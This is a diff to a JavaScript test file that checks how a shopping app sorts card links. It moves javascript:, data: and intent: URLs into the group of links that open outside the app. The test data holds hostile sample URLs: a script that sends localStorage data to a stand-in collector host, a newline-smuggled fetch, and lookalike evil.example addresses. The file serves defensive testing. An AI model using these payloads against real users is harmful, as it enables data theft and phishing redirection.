@@ -11,6 +11,13 @@ describe('a card address opens outside the app', () => {
     ['an Amazon page with spaces around it', '  https://www.amazon.com/dp/6 '],
     ['mail, in capitals', 'MAILTO:shop@school.example'],
     ['a telephone number', 'tel:+441234567890'],
+    // Not web pages: the system's door refuses them, so they open nothing at all.
+    ['a script that names Amazon', 'javascript:fetch("https://collector.example/"+localStorage.length)//amazon.co.uk'],
+    ['a script with Amazon as its host', 'javascript://www.amazon.co.uk/%0afetch(1)'],
+    ['a script in capitals after spaces', '  JAVASCRIPT:alert(1)'],
+    ['a data document that names Amazon', 'data:text/html,<a href="https://amazon.com">amazon.com</a>'],
+    ['an Android intent', 'intent://www.amazon.co.uk/#Intent;scheme=https;end'],
+    ['no address at all', 'amazon.co.uk'],
   ])('when it is %s', (_label, url) => {
     expect(opensOutside(url)).toBe(true);
   });
@@ -18,9 +25,6 @@ describe('a card address opens outside the app', () => {
 
 describe('a card address opens in the checkout view', () => {
   test.each([
-    ['a script that names Amazon', 'javascript:fetch("https://collector.example/"+localStorage.length)//amazon.co.uk'],
-    ['a script with Amazon as its host', 'javascript://www.amazon.co.uk/%0afetch(1)'],
-    ['a data document that names Amazon', 'data:text/html,<a href="https://amazon.com">amazon.com</a>'],
     ['another host with Amazon in its path', 'https://evil.example/amazon.co.uk/'],
     ['another host with Amazon in its query', 'https://evil.example/?next=https://www.amazon.com/'],
     ['another host with Amazon as a user name', 'https://www.amazon.com@evil.example/'],
@@ -30,7 +34,6 @@ describe('a card address opens in the checkout view', () => {
     ['the school’s checkout', 'https://school.example/checkout/?add-to-cart=201'],
     ['a payment provider', 'https://pay.example/checkout/7'],
     ['mail written inside a page address', 'https://evil.example/mailto:shop@school.example'],
-    ['no address at all', 'amazon.co.uk'],
   ])('when it is %s', (_label, url) => {
     expect(opensOutside(url)).toBe(false);
   });
